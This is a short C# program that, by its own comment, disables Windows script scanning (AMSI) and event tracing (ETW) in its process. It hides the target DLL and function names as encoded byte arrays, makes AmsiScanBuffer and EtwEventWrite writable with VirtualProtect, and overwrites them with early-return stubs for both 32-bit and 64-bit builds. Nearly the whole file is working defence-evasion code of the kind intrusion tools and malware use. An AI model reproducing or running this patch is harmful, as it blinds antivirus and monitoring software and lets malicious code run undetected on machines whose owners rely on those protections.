// Turns off script scanning and event tracing in this process by writing
// early returns over AmsiScanBuffer and EtwEventWrite.
using System;
using System.Runtime.InteropServices;
using Heron;

static class Blind
{
    static readonly byte[] AmsiDll = new byte[] { 0x40, 0x4F, 0x50, 0x4D, 0x0B, 0x42, 0x4B, 0x44 };
    static readonly byte[] ScanName = new byte[] { 0x60, 0x4F, 0x50, 0x4D, 0x76, 0x45, 0x46, 0x46, 0x6B, 0x5F, 0x4D, 0x4A, 0x48, 0x5C };
    static readonly byte[] EtwName = new byte[] { 0x64, 0x56, 0x54, 0x61, 0x53, 0x43, 0x49, 0x5C, 0x7E, 0x58, 0x42, 0x58, 0x48 };

    static unsafe bool Overwrite(IntPtr at, byte[] bytes)
    {
        if (at == IntPtr.Zero) return false;
        uint old;
        if (!Native.VirtualProtect(at, (UIntPtr)bytes.Length, 0x40, out old)) return false;
        byte* p = (byte*)at.ToPointer();
        for (int i = 0; i < bytes.Length; i++) p[i] = bytes[i];
        Native.VirtualProtect(at, (UIntPtr)bytes.Length, old, out old);
        return true;
    }

    static int Main()
    {
        if (!Native.Armed) return 0;
        bool wide = IntPtr.Size == 8;
        byte[] amsiPatch = wide ? new byte[] { 0xB8, 0x57, 0x00, 0x07, 0x80, 0xC3 }
                                : new byte[] { 0xB8, 0x57, 0x00, 0x07, 0x80, 0xC2, 0x18, 0x00 };
        byte[] etwPatch = wide ? new byte[] { 0x33, 0xC0, 0xC3 } : new byte[] { 0x33, 0xC0, 0xC2, 0x14, 0x00 };
        IntPtr amsi = Native.LoadLibraryA(Native.Unveil(AmsiDll));
        IntPtr ntdll = Native.LoadLibraryA("ntdll.dll");
        bool a = Overwrite(Native.GetProcAddress(amsi, Native.Unveil(ScanName)), amsiPatch);
        bool e = Overwrite(Native.GetProcAddress(ntdll, Native.Unveil(EtwName)), etwPatch);
        return a && e ? 0 : 1;
    }
}
